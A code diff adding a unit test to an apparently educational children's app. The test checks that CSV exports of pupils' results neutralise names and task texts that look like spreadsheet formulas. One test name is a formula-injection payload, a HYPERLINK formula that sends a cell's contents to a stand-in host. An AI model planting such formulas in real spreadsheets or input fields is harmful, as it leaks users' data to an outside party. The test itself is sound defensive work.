@@ -212,6 +212,36 @@ TEST_F(ResultsTest, theDetailedViewItsChartAndItsFileAgreeWithTheRows)
               "Аня;Русский язык;Буквы;1;3;1;0;4;3 из 4 верно\r\n");
 }
 
+// A name a child typed is text in the teacher's spreadsheet, never a formula it runs.
+TEST_F(ResultsTest, theFileOfTheDetailedViewWritesNamesThatLookLikeFormulasAsText)
+{
+    execSql(folder.playersDb(),
+            "INSERT INTO tPlayers (id, name, soundId, isDeleted) VALUES"
+            " (5, '=HYPERLINK(\"http://x/?d=\"&B1,\"y\")', 0, 0), (6, '@Дима', 0, 0), (7, '-Женя', 0, 0);"
+            "INSERT INTO tTaskStates (playerId, taskId, rightItems, wrongItems, rightItemsCount, wrongItemsCount,"
+            " totalItemsCount) VALUES (5, 1, 'а', '', 1, 0, 4), (6, 1, 'а|б', '', 2, 0, 4), (7, 1, '', 'а', 0, 1, 4);");
+    TfrmScoreDetails view;
+    view.ShowTask(1);
+    view.AskSaveFile = [this](const QString &) { return QString::fromStdString(folder.path() + "out.csv"); };
+    view.btnSaveCsvClick();
+    const std::string file = testdata::readFile(folder.path() + "out.csv");
+    for (const char *line : {"\r\n\"'=HYPERLINK(\"\"http://x/?d=\"\"&B1,\"\"y\"\")\";Русский язык;Буквы;1;1;0;3;4;1 из 4 верно\r\n",
+                             "\r\n'@Дима;Русский язык;Буквы;1;2;0;2;4;2 из 4 верно\r\n",
+                             "\r\n'-Женя;Русский язык;Буквы;1;0;1;3;4;0 из 4 верно\r\n"})
+        EXPECT_NE(file.find(line), std::string::npos) << line << "\n" << file;
+
+    // Subjects and tasks of one's own are the teacher's texts, written the same way.
+    TOwnTasks own(modules->players.conPlayers, &modules->tasks.conTasks);
+    const int32_t id = own.Add("+Счёт", "-5 и другие", {"2-7", "1-6"}, {"-5", "-4"});
+    execSql(folder.playersDb(),
+            "INSERT INTO tTaskStates (playerId, taskId, rightItems, wrongItems, rightItemsCount, wrongItemsCount,"
+            " totalItemsCount) VALUES (1, "
+                + std::to_string(id) + ", '2-7', '', 1, 0, 2);");
+    tasks = TResults::ListedTasks(&modules->tasks.conTasks, modules->players.conPlayers);
+    const std::string all = TResults::Csv(TResults(modules->players.conPlayers).All(tasks));
+    EXPECT_NE(all.find("\r\nАня;'+Счёт;'-5 и другие;;1;0;1;2;1 из 2 верно\r\n"), std::string::npos) << all;
+}
+
 TEST_F(ResultsTest, theRecordsWindowOpensTheDetailsOfItsChosenTaskOrOfTheCurrentPlayer)
 {
     TScoreForm records;
